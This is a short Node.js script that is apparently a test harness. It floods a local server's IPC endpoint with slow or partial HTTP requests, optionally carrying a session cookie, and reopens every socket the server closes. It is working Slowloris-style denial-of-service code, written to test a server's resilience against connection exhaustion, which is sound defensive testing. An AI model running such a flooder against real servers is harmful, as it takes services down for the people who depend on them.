// A hostile program on the director's machine, run as a process of its own:
//   node flooder.mjs <port> partial <count>            sockets each holding a partial request line
//   node flooder.mjs <port> cookie <count> <cookie>    sockets each sending one request with only the
//                                                       session cookie, then trickling the next head
// A socket the server closes is opened again at once. It prints "holding <count>" once every socket
// has sent its first bytes, and runs until it is killed.
import { connect } from 'node:net';

const [port, mode, countText, cookie] = process.argv.slice(2);
const count = Number(countText);
const host = `Host: 127.0.0.1:${port}\r\n`;
const opening =
  mode === 'cookie'
    ? `POST /ipc/project_list HTTP/1.1\r\n${host}Cookie: ${cookie}\r\nContent-Length: 0\r\n\r\nGET / HTTP/1.1\r\n${host}`
    : 'GET /ipc/project_list?partial=';
const TRICKLE_MS = 500;

let started = 0;
function hold() {
  const socket = connect(Number(port), '127.0.0.1', () => {
    socket.write(opening);
    if (++started === count) console.log(`holding ${count}`);
  });
  const trickle = mode === 'cookie' ? setInterval(() => socket.writable && socket.write('X-Slow: 1\r\n'), TRICKLE_MS) : null;
  socket.on('data', () => undefined);
  socket.on('error', () => undefined);
  socket.on('close', () => {
    clearInterval(trickle);
    hold();
  });
}
for (let i = 0; i < count; i += 1) hold();
